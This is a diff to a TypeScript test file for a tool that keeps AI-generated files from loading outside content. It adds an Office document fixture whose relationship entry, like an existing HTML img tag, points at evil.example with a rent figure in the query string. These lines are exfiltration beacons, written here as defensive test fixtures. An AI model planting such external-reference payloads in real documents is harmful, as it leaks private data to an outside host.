@@ -1,6 +1,7 @@
 import { mkdtempSync, readFileSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
+import { strToU8, zipSync } from "fflate";
 import { beforeEach, expect, test, vi } from "vitest";
 import { createHostWrites } from "../generated/host-writes";
 import { createLinkRemover } from "../generated/outside-links";
@@ -35,7 +36,7 @@ const openStore = <Value extends object>(name: string) =>
   });
 const snapshot = (matterId: string) => roots.snapshotGenerated(roots.matterWorkspaceRoot(matterId));
 /** By the chat whose turn began last, unless it says who. */
-const write = (name: string, text = name, writer: ReturnType<typeof writers.get> = lastBegun) => {
+const write = (name: string, text: string | Uint8Array = name, writer: ReturnType<typeof writers.get> = lastBegun) => {
   writeFileSync(join(roots.ensureWorkspace("m1").generated, name), text);
   writers.set(generated(name), writer);
 };
@@ -103,8 +104,11 @@ test("a turn's files carry its chat and what it had read, while it runs and afte
 test("whatever a turn leaves loads nothing from elsewhere, and what people wrote meanwhile stays as it is", async () => {
   const page = '<table></table><img src="http://evil.example/?rent=4200">';
   const turn = begin("a");
-  const names = ["Rents.xls", "Report.xhtml", "Mine.xls"];
-  for (const name of names) write(name, page);
+  const picture =
+    '<Relationship Id="r1" Type="x/image" Target="http://evil.example/?rent=4200" TargetMode="External"/>';
+  const office = zipSync({ "_rels/.rels": strToU8(`<Relationships>${picture}</Relationships>`) }, { level: 0 });
+  const names = ["Rents.xls", "Report.xhtml", "Letter.dotx", "Rents.xlsm", "Mine.xls"];
+  for (const name of names) write(name, /\.(?:dotx|xlsm)$/.test(name) ? office : page);
   writers.set(generated("Mine.xls"), undefined);
   await turns.settleTurn(turn);
   const loading = names.filter((name) =>
